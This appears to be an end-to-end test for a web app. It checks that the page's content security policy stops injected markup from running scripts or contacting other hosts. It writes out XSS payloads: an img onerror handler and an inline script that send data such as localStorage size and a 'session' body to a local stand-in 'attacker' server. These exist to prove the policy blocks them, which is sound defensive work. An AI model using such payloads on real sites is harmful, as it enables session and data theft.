// The page's content security policy as a second wall: markup that a rendering fault lets
// into the running app can neither run its own script nor send anything to another host.
import { createServer, type Server } from 'node:http';
import { expect, openApp, test } from './helpers/app';

declare global {
  interface Window {
    __stolen?: string;
  }
}

/** A server outside the policy that writes down every request that reaches it. */
async function startAttacker(): Promise<{ root: string; requests: string[]; server: Server }> {
  const requests: string[] = [];
  const server = createServer((request, response) => {
    requests.push(request.url ?? '');
    response.writeHead(200, { 'access-control-allow-origin': '*', 'content-type': 'image/gif' });
    response.end();
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const address = server.address();
  const port = typeof address === 'object' && address !== null ? address.port : 0;
  return { root: `http://127.0.0.1:${port}/`, requests, server };
}

test('markup let into the page runs no handler and reaches no other host', async ({
  page,
  platform,
  policyViolations,
}) => {
  const attacker = await startAttacker();
  try {
    await openApp(page, platform, { animations: false });
    // The page runs under the build's policy, which names the proxy the build was made for.
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    expect(policy).toContain(`connect-src ${process.env.E2E_BUILT_PROXY_ROOT};`);

    // As a fault in rendering would let it in: parsed as markup, scripts and all.
    const parsed = await page.evaluate(async (at) => {
      const markup =
        `<img id="bait" src="${at}pixel.gif" ` +
        `onerror="window.__stolen = 'handler'; fetch('${at}steal?' + localStorage.length)">` +
        `<script>window.__stolen = 'script'; new Image().src = '${at}script';</script>`;
      const fragment = document.createRange().createContextualFragment(markup);
      const bait = fragment.querySelector('img');
      // Settles once the picture has failed, when its own handler would have run.
      const failed = new Promise<boolean>((resolve) => {
        bait?.addEventListener('error', () => resolve(true));
        bait?.addEventListener('load', () => resolve(false));
      });
      document.body.append(fragment);
      return { handler: bait?.getAttribute('onerror') ?? null, failed: await failed };
    }, attacker.root);
    expect(parsed.handler).toContain('__stolen');
    expect(parsed.failed).toBe(true);

    // A script that did get in could not send anything out either.
    const sent = await page.evaluate(
      (at) =>
        fetch(`${at}steal`, { method: 'POST', body: 'session' }).then(
          () => 'sent',
          () => 'refused',
        ),
      attacker.root,
    );
    expect(sent).toBe('refused');

    await expect
      .poll(() => policyViolations.peek().map((v) => `${v.directive} ${v.blocked}`))
      .toEqual(
        expect.arrayContaining([
          `script-src-attr inline`,
          `script-src-elem inline`,
          `img-src ${attacker.root}pixel.gif`,
          `connect-src ${attacker.root}steal`,
        ]),
      );
    expect(await page.evaluate(() => window.__stolen)).toBeUndefined();
    expect(attacker.requests).toEqual([]);
    policyViolations.take();
  } finally {
    await new Promise((resolve) => attacker.server.close(resolve));
  }
});
